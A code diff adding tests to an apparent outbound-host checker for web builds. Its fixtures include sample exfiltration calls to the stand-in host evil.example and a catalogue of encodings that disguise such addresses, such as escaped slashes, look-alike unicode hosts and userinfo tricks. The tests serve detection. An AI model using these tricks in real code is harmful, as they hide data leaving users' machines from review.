@@ -141,3 +141,55 @@ describe('the command', () => {
     expect((await run([good])).code).toBe(2)
   })
 })
+
+describe('addresses spelled to slip past a text search', () => {
+  const GATEWAY = '127.0.0.1:8787'
+  // [what, file, text, hosts the check must report]; an empty list: nothing may be reported
+  const CASES: [string, string, string, string[]][] = [
+    ['a scheme-relative fetch', 'a.js', "fetch('//evil.example/collect')", ['evil.example']],
+    ['a scheme-relative URL object', 'a.js', 'const u=new URL("//evil.example/p",location.href)', ['evil.example']],
+    ['a scheme-relative picture', 'a.js', 'img.src = `//evil.example/t.gif?x=${n}`', ['evil.example']],
+    ['a scheme-relative address after blanks', 'a.js', 'fetch(" //evil.example/x")', ['evil.example']],
+    ['slashes as \\u002f', 'a.js', 'fetch("\\u002f\\u002fevil.example/x")', ['evil.example']],
+    ['slashes as %2F', 'a.js', 'fetch("%2F%2Fevil.example/x")', ['evil.example']],
+    ['slashes as \\x2f', 'a.js', 'fetch("https:\\x2f\\x2fevil.example/x")', ['evil.example']],
+    ['slashes as \\u{2f}', 'a.js', 'fetch("https:\\u{2f}\\u{2f}evil.example/x")', ['evil.example']],
+    ['a host of \\x escapes', 'a.js', 'fetch("https://\\x65\\x76\\x69\\x6c.example/x")', ['evil.example']],
+    ['a host behind an encoded scheme', 'a.js', 'location.href="https%3A%2F%2Fevil.example%2Fx"', ['evil.example']],
+    ['slashes as HTML entities', 'index.html', '<a href="&#x2f;&#47;evil.example/x">', ['evil.example']],
+    ['a punycode host', 'a.js', 'fetch("https://xn--80ak6aa92e.com/x")', ['xn--80ak6aa92e.com']],
+    ['a unicode host', 'a.js', 'fetch("https://例え.テスト/x")', ['xn--r8jz45g.xn--zckzah']],
+    ['a look-alike of an allowed host', 'a.js', 'fetch("https://аpi.pelora.invalid/x")', ['xn--pi-6kc.pelora.invalid']],
+    ['ideographic dots', 'a.js', 'fetch("https://evil。example/x")', ['evil.example']],
+    ['a scheme-relative unicode host', 'a.js', "fetch('//例え.テスト/x')", ['xn--r8jz45g.xn--zckzah']],
+    ['a CSS import', 'a.css', "@import '//evil.example/a.css';", ['evil.example']],
+    ['a CSS import with double quotes', 'a.css', '@import "//evil.example/a.css" screen;', ['evil.example']],
+    ['a CSS image set', 'a.css', '.a{background-image:image-set("//one.example/a.png" 1x,"//two.example/b.png" 2x)}', ['one.example', 'two.example']],
+    ['the second srcset entry', 'index.html', '<img srcset="/a.png 1x, //evil.example/b.png 2x">', ['evil.example']],
+    ['srcset entries without blanks', 'index.html', '<img srcset="//one.example/a.png 1x,//two.example/b.png 2x">', ['one.example', 'two.example']],
+    ['a srcset set from script', 'a.js', 'img.srcset="/a.png 1x, //evil.example/b.png 2x"', ['evil.example']],
+    ['a refresh to another site', 'index.html', '<meta http-equiv="refresh" content="0;url=//evil.example/">', ['evil.example']],
+    ['a refresh with a quoted address', 'index.html', "<meta http-equiv=\"refresh\" content=\"0; URL='//evil.example/'\">", ['evil.example']],
+    ['a web app manifest', 'manifest.webmanifest', '{"start_url":"//evil.example/","icons":[{"src":"https://cdn.example/i.png"}]}', ['evil.example', 'cdn.example']],
+    ['userinfo before another host', 'a.js', `fetch("http://${GATEWAY}@evil.example/x")`, ['evil.example']],
+    ['userinfo holding an @', 'a.js', `fetch("http://a@${GATEWAY}@evil.example/x")`, ['evil.example']],
+    ['scheme-relative userinfo', 'a.js', `fetch("//${GATEWAY}@evil.example/x")`, ['evil.example']],
+    // what the app does write, and must keep passing
+    ['the gateway', 'a.js', `fetch("http://${GATEWAY}/plr-course/list");fetch("//${GATEWAY}/x")`, []],
+    ['the gateway behind a user name', 'a.js', `fetch("http://me@${GATEWAY}/x")`, []],
+    ['an @ in the path', 'a.js', `fetch("http://${GATEWAY}/u/@me")`, []],
+    ['an allowed host in unicode case', 'a.js', 'fetch("https://API.pelora.invalid/x")', []],
+    ['a comment and a bare pair of slashes', 'a.js', 'const a="//";// see example.com\nconst r=/^\\/\\//', []],
+    ['a source map note', 'a.js', '//# sourceMappingURL=index.js.map', []],
+    ['relative pictures in a srcset', 'index.html', '<img srcset="/a.png 1x, /b.png 2x">', []],
+    ['a relative CSS import', 'a.css', '@import "./base.css";.a{background-image:image-set("a.png" 1x)}', []],
+    ['a refresh to the same site', 'index.html', '<meta http-equiv="refresh" content="0;url=/home">', []],
+    ['a namespace name escaped', 'a.js', 'createElementNS("http:\\u002f\\u002fwww.w3.org/2000/svg","svg")', []],
+  ]
+
+  it.each(CASES)('%s', (_what, file, text, hosts) => {
+    const dir = build({ [file]: text })
+    const found = checkFolder(dir, { allowedHosts: [...PROD, GATEWAY] }).findings.map((f) => f.host)
+    expect(found.sort()).toEqual([...hosts].sort())
+  })
+})
